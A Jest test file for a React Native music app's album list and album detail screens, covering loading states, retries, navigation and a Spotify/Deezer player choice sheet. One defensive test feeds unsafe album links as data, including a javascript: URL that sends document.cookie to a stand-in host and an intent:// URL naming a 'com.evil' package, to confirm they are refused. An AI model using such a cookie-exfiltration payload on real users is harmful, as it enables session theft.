/*
 * Exercises the album screens through a real navigation stack with faked requests. The first group
 * drives the grid: what each kind of reply shows, and what stays visible while a later request is
 * pending. The second opens one album directly and follows the player sheet down to
 * Linking.openURL, which is mocked so that its calls can be checked. Replies that must stay
 * pending come from `deferred`, which lets a test look at the screen before it resolves them.
 */
import { Linking } from 'react-native';

import { Albums, NO_ALBUMS } from './Albums';
import { CANNOT_OPEN, PLAYER_SHEET } from './PlayerChoiceSheet';
import { SelectedAlbum } from './SelectedAlbum';
import type { Album } from '../../../app/api';
import { deferred, fakeOps, openStack, SIGNED_IN } from '../../../test/screenTesting';
import { act, fireEvent, screen } from '../../../test/test-utils';

/**
 * Shape of a getAlbums reply, needed to type the deferred ones.
 */
type Reply = { albumsData: Album[] | null; message?: string };

const album = (name: string, over: Partial<Album> = {}): Album => ({
  name,
  image: `https://musica.exemplo/${name}.png`,
  buy: `https://loja.exemplo/${name}`,
  link: `https://www.deezer.com/album/${name}`,
  spotifyUrl: `https://open.spotify.com/album/${name}`,
  tracks: [
    { number: 1, name: 'Senhor, eis-me aqui', duration: '4:12' },
    { number: 2, name: 'Paz e Bem', duration: '5:01' },
  ],
  ...over,
});

const ALBUMS = [album('Luz'), album('Caminho'), album('Noite')];

/**
 * Both screens are registered together because a tap in the grid must find its target route.
 */
const screens = { AlbumsPage: Albums, SelectedAlbumPage: SelectedAlbum };

afterEach(() => jest.restoreAllMocks());

describe('the albums', () => {
  it('list every album; a tap opens it', async () => {
    const { navigation } = await openStack({
      screens,
      stack: [{ name: 'FeedPage' }, { name: 'AlbumsPage' }],
      ops: fakeOps({ getAlbums: jest.fn(async () => ({ albumsData: ALBUMS })) }),
      stored: SIGNED_IN,
    });
    expect(screen.getByText('Selecione um dos álbuns:')).toBeOnTheScreen();
    // findByText waits for the first reply; the cards do not exist before it.
    fireEvent.press(await screen.findByText('Noite'));
    // 'Noite' is the third entry, hence ALBUMS[2]: the tapped item itself must travel in the
    // parameters.
    expect(navigation.getCurrentRoute()).toMatchObject({
      name: 'SelectedAlbumPage',
      params: { value: { album: ALBUMS[2] } },
    });
  });

  // Three different replies with one outcome, since the screen turns each of them into null.
  it.each([
    ['a failed request', { albumsData: null, message: 'Erro ao listar os albuns disponíveis' }],
    ['an empty reply', { albumsData: null }],
    ['an empty list', { albumsData: [] }],
  ])('after %s show NoData; "Tentar novamente" loads under the dialog', async (_case, reply) => {
    // Held open so that the state between the retry and its answer can be inspected.
    const second = deferred<Reply>();
    const getAlbums = jest.fn().mockResolvedValueOnce(reply).mockReturnValueOnce(second.promise);
    await openStack({
      screens,
      stack: [{ name: 'FeedPage' }, { name: 'AlbumsPage' }],
      ops: fakeOps({ getAlbums }),
      stored: SIGNED_IN,
    });
    expect(await screen.findByText(NO_ALBUMS)).toBeOnTheScreen();
    // The reply's own message is not displayed; the screen has one fixed text for all these cases.
    expect(screen.queryByText('Erro ao listar os albuns disponíveis')).toBeNull();

    fireEvent.press(screen.getByText('Tentar novamente'));
    // The heading next to the dialog proves that NoData has given way to the grid although
    // `albums` is still null at this point.
    expect(screen.getByText('Aguarde...')).toBeOnTheScreen();
    expect(screen.getByText('Selecione um dos álbuns:')).toBeOnTheScreen();
    // The async act lets the promise callback and the state updates after it finish before the
    // next check.
    await act(async () => second.resolve({ albumsData: ALBUMS }));
    expect(screen.getByText('Luz')).toBeOnTheScreen();
  });

  it('reload when the user comes back from an album, the grid staying under the dialog', async () => {
    const second = deferred<Reply>();
    const getAlbums = jest
      .fn()
      .mockResolvedValueOnce({ albumsData: ALBUMS })
      .mockReturnValueOnce(second.promise);
    const { navigation } = await openStack({
      screens,
      stack: [{ name: 'FeedPage' }, { name: 'AlbumsPage' }],
      ops: fakeOps({ getAlbums }),
      stored: SIGNED_IN,
    });
    fireEvent.press(await screen.findByText('Luz'));
    // Going back gives the grid focus again, which starts the second request; the first reply was
    // used up when the screen opened.
    act(() => navigation.goBack());
    expect(screen.getByText('Aguarde...')).toBeOnTheScreen();
    // Loading does not empty the list, so the former albums remain until the new reply replaces
    // them.
    expect(screen.getByText('Caminho')).toBeOnTheScreen();
    await act(async () => second.resolve({ albumsData: [album('Novo')] }));
    expect(screen.getByText('Novo')).toBeOnTheScreen();
    expect(screen.queryByText('Aguarde...')).toBeNull();
  });
});

describe('one album', () => {
  // Starts on the album page with a feed below it, skipping the grid. The Linking mock is cleared
  // first so that calls from an earlier test do not count, and by default it reports success. A
  // test that wants another result must set it after this call.
  async function openAlbum(shown = album('Luz')) {
    // Linking is a mock already: spying hands back the same function, calls and all.
    const open = jest.spyOn(Linking, 'openURL').mockClear().mockResolvedValue(true);
    // The store page is an empty stand-alone component: these tests check only that the route is
    // reached with the right parameters.
    const view = await openStack({
      screens: { ...screens, StoreWebViewPage: () => null },
      stack: [
        { name: 'FeedPage' },
        { name: 'SelectedAlbumPage', params: { value: { album: shown } } },
      ],
      ops: fakeOps(),
      stored: SIGNED_IN,
    });
    return { ...view, open };
  }
  // A function, not a value, so each call looks at the current screen. It relies on the closed
  // modal not rendering its children.
  const sheetShown = () => screen.queryByTestId(PLAYER_SHEET) !== null;

  it('"COMPRAR ALBUM" opens its shop page in the store web view', async () => {
    const { navigation } = await openAlbum();
    fireEvent.press(screen.getByText('COMPRAR ALBUM'));
    expect(navigation.getCurrentRoute()).toMatchObject({
      name: 'StoreWebViewPage',
      params: { value: 'https://loja.exemplo/Luz' },
    });
  });

  // The press is wrapped in a function because the screen is not rendered yet when the table is
  // built.
  it.each([
    ['"TOCAR ÁLBUM"', () => fireEvent.press(screen.getByText('TOCAR ÁLBUM'))],
    ['a track row', () => fireEvent.press(screen.getByText('Paz e Bem'))],
  ])('%s shows the player choice, and "Cancelar" hides it', async (_case, press) => {
    await openAlbum();
    // Two rows for the two default tracks, checked before a row is used as the trigger.
    expect(screen.getAllByTestId('album-track')).toHaveLength(2);
    expect(sheetShown()).toBe(false);
    press();
    expect(screen.getByText('Escolha o app para tocar')).toBeOnTheScreen();
    expect(screen.getByText('SPOTIFY')).toBeOnTheScreen();
    expect(screen.getByText('DEEZER')).toBeOnTheScreen();
    fireEvent.press(screen.getByText('Cancelar'));
    expect(sheetShown()).toBe(false);
  });

  it.each([
    ['SPOTIFY', 'https://open.spotify.com/album/Luz'],
    ['DEEZER', 'https://www.deezer.com/album/Luz'],
  ])(
    '"%s" hands the album\'s address there to the system, and the sheet stays',
    async (choice, address) => {
      const { open } = await openAlbum();
      fireEvent.press(screen.getByText('TOCAR ÁLBUM'));
      // Opening is asynchronous; without awaiting act the checks could run before the result is
      // known.
      await act(async () => fireEvent.press(screen.getByText(choice)));
      expect(open).toHaveBeenCalledWith(address);
      // A successful choice leaves the sheet open, and the missing notice shows that the attempt
      // counted as opened.
      expect(sheetShown()).toBe(true);
      expect(screen.queryByText(CANNOT_OPEN)).toBeNull();
    },
  );

  // Each row replaces only the Spotify address. The check has to happen before the system call, so
  // openURL must not be reached at all.
  it.each([
    ['javascript:', { spotifyUrl: 'javascript:fetch("https://x.exemplo/?"+document.cookie)' }],
    ['intent:', { spotifyUrl: 'intent://play#Intent;package=com.evil;end' }],
    ['a missing address', { spotifyUrl: '' }],
  ])('an address of %s is not opened: a short notice instead', async (_case, over) => {
    const { open } = await openAlbum(album('Luz', over));
    fireEvent.press(screen.getByText('TOCAR ÁLBUM'));
    await act(async () => fireEvent.press(screen.getByText('SPOTIFY')));
    expect(open).not.toHaveBeenCalled();
    expect(screen.getByText(CANNOT_OPEN)).toBeOnTheScreen();
    expect(sheetShown()).toBe(true);
  });

  it('an address the system cannot open gives the same notice, and the app keeps running', async () => {
    const { open } = await openAlbum();
    // Overrides the success that openAlbum set up. The rejection must end as a false result and
    // the notice, not as an unhandled error.
    open.mockRejectedValue(new Error('No Activity found to handle Intent'));
    fireEvent.press(screen.getByText('TOCAR ÁLBUM'));
    await act(async () => fireEvent.press(screen.getByText('DEEZER')));
    expect(screen.getByText(CANNOT_OPEN)).toBeOnTheScreen();
  });

  it('an album without tracks has no rows', async () => {
    // The type does not allow undefined here, hence the double cast; it covers the screen's
    // fallback to an empty list.
    await openAlbum(album('Luz', { tracks: undefined as unknown as Album['tracks'] }));
    expect(screen.queryByTestId('album-track')).toBeNull();
    expect(screen.getByText('TOCAR ÁLBUM')).toBeOnTheScreen();
  });
});
